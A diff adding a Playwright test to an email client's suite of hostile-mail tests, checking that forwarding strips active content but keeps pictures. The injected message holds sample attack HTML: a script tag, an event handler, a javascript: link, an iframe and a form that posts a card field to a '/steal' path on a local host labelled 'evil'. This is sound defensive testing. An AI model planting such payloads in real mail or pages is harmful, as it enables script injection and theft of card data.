@@ -4,6 +4,7 @@ import type { AddressInfo } from 'node:net';
 import type { Page } from '@playwright/test';
 
 import { drawn, expect, key, openApp, test, type Demo } from './fixtures';
+import { recordTally } from './hostile/tally';
 
 function threadOf(demo: Demo, subject: string) {
   const t = demo.state.threads.find((x) => x.subject === subject);
@@ -139,4 +140,79 @@ test.describe('mail built to break the reader', () => {
     await expect(key(page, 'toast')).toContainText('Opening invoicefdp.exe…');
     expect((await download).suggestedFilename()).toBe('invoicefdp.exe');
   });
+});
+
+test('a forward sends the mail without its active content, and with its pictures', async ({ page, demo }) => {
+  const host = await pictureHost();
+  const errors = pageErrors(page);
+  const evil = host.url;
+  try {
+    const { threadId, messageId } = demo.injectMail({
+      subject: 'Forward me',
+      from: { name: 'Mallory', email: 'mallory@sender.test' },
+      html:
+        `<p>Read this.</p><script>window.__pwned = 1</script>` +
+        `<p onmouseover="window.__pwned = 2">Hover</p><a href="javascript:window.__pwned = 3">Click</a>` +
+        `<iframe src="${evil}/frame"></iframe><form action="${evil}/steal"><input name="card"></form>` +
+        `<p style="color: #333; background: url(${evil}/bg.png)">Styled</p>` +
+        `<img src="${evil}/pic.png" alt="Their picture"><img src="cid:chart@mail" alt="Chart">`,
+    });
+    const m = demo.state.threads.find((t) => t.id === threadId)!.messages.find((x) => x.id === messageId)!;
+    const png = Buffer.from(
+      'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==',
+      'base64',
+    );
+    m.attachments.push({
+      id: 'a1',
+      filename: 'chart.png',
+      contentType: 'image/png',
+      inline: true,
+      cid: 'chart@mail',
+      bytes: png,
+    });
+    await openApp(page, demo);
+    await key(page, `thread-${threadId}`).click();
+    await expect(key(page, 'thread-subject')).toHaveText('Forward me');
+    await key(page, 'thread-reply').click();
+    await key(page, 'reply-forward').click();
+    const composer = key(page, 'compose-screen');
+    const quoted = await drawn(composer.getByTestId('compose-quoted'));
+    await expect(quoted).toContainText('Read this.');
+    await composer.getByTestId('compose-to-input').fill('kim@example.test,');
+    await composer.getByTestId('compose-send').click();
+    const box = (await key(page, 'approval-hold').boundingBox())!;
+    await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
+    await page.mouse.down();
+    await page.waitForTimeout(650);
+    await page.mouse.up();
+    await expect.poll(() => demo.state.sends.length).toBe(1);
+    // The composer shows the quote inert: no picture of the sender's host was fetched for it.
+    const shownRemote = host.seen.length;
+    const html = demo.state.sends[0].payload.html;
+    demo.flushSends();
+    const sent = demo.state.threads.find((t) => t.subject === 'Fwd: Forward me')?.messages.at(-1);
+    const checks: [string, boolean][] = [
+      ['no script', !/<script/i.test(html)],
+      ['no event handler', !/\son[a-z]+\s*=/i.test(html)],
+      ['no javascript: link', !/javascript:/i.test(html)],
+      ['no frame', !/<iframe/i.test(html)],
+      ['no form', !/<form|<input/i.test(html)],
+      ['no remote CSS', !/url\(/i.test(html) && html.includes('color: #333')],
+      [
+        'the remote picture keeps its address',
+        html.includes(`src="${evil}/pic.png"`) && !html.includes('data-varnu-blocked'),
+      ],
+      [
+        'the inline picture goes as a part',
+        !!sent?.attachments.some((a) => a.inline && (sent.html ?? '').includes(`cid:${a.cid}`)),
+      ],
+      ['the composer loaded no remote picture', shownRemote === 0],
+    ];
+    const wrong = checks.filter(([, ok]) => !ok).map(([what]) => what);
+    recordTally('forwards', { tried: checks.length, crashes: errors.length, leaks: 0, foreign: 0 });
+    expect(wrong).toEqual([]);
+    expect(errors).toEqual([]);
+  } finally {
+    await host.close();
+  }
 });
